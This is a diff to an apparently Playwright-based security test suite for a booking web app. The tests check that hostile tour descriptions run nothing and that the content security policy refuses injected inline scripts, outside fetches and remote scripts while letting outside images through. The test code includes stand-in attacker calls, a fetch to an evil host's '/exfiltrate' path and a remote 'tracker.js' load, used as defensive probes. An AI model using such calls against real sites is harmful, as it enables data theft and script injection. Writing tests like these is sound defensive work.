@@ -43,7 +43,7 @@ const messages = (page: Page) => page.evaluate(() => (window as unknown as { __m
 test.describe('signed in', () => {
   test.use({ signedInAs: PHONE });
 
-  test('a hostile tour description runs nothing, navigates nowhere and sends nothing away', async ({ page, watch }) => {
+  test('a hostile tour description runs nothing, navigates nowhere and sends nothing away but image requests', async ({ page, watch }) => {
     await patchReservation(CODE, { webTourDescription: hostileHtml('description') });
     await openApp(page);
     await listenForMessages(page);
@@ -60,6 +60,8 @@ test.describe('signed in', () => {
 
     expect(await messages(page)).toEqual([]);
     expect(watch.foreign).toEqual([]);
+    // Pictures may come from any host; these are the description's own.
+    expect(watch.images.every((u) => u.startsWith(`${EVIL}/description`))).toBe(true);
     await expectAppIntact(page, appUrl);
     // Still the description, still inside the app.
     await expect(frame.getByText('Безопасный текст description')).toBeVisible();
@@ -94,6 +96,7 @@ test.describe('signed in', () => {
     await expect(hotel.locator('b', { hasText: 'Адрес' })).toHaveCount(0);
     expect(await messages(page)).toEqual([]);
     expect(watch.foreign).toEqual([]);
+    expect(watch.images).toEqual([]);
     // The app did not even try to load from there: no refusal names the outside host. (A <base> in
     // the inert document the text is parsed in is refused too, but loads nothing.)
     expect(watch.refusals.filter((r) => r.includes('evil.example') && !/base URI/.test(r))).toEqual([]);
@@ -101,7 +104,7 @@ test.describe('signed in', () => {
   });
 });
 
-test('the served app runs under its policy: an injected inline script, an outside fetch and an outside image are refused', async ({ page, watch }) => {
+test('the served app runs under its policy: an injected inline script, an outside fetch and an outside script are refused, an outside image is not', async ({ page, watch }) => {
   await skipOnboardingOnNextLoad(page);
   await page.goto('/');
   await expect(page.getByLabel('Номер телефона', { exact: true })).toBeVisible();
@@ -113,15 +116,24 @@ test('the served app runs under its policy: an injected inline script, an outsid
     s.textContent = 'window.__inline = 1';
     document.head.append(s);
     const fetched = await fetch(`${evil}/exfiltrate`).then(() => 'sent', () => 'refused');
-    const img = await new Promise<string>((resolve) => {
+    const script = await new Promise<string>((resolve) => {
+      const el = document.createElement('script');
+      el.onload = () => resolve('ran');
+      el.onerror = () => resolve('refused');
+      el.src = `${evil}/tracker.js`;
+      document.head.append(el);
+    });
+    await new Promise<void>((resolve) => {
       const i = new Image();
-      i.onload = () => resolve('loaded');
-      i.onerror = () => resolve('refused');
+      i.onload = i.onerror = () => resolve();
       i.src = `${evil}/pixel.png`;
     });
-    return { inline: (window as unknown as { __inline?: number }).__inline ?? null, fetched, img };
+    return { inline: (window as unknown as { __inline?: number }).__inline ?? null, fetched, script };
   }, EVIL);
-  expect(outcome).toEqual({ inline: null, fetched: 'refused', img: 'refused' });
+  expect(outcome).toEqual({ inline: null, fetched: 'refused', script: 'refused' });
   expect(watch.foreign).toEqual([]);
+  // The image went out (and was cut here): the policy let it through.
+  expect(watch.images).toEqual([`${EVIL}/pixel.png`]);
   expect(watch.refusals.length).toBeGreaterThanOrEqual(3);
+  expect(watch.refusals.filter((r) => r.includes('pixel.png'))).toEqual([]);
 });
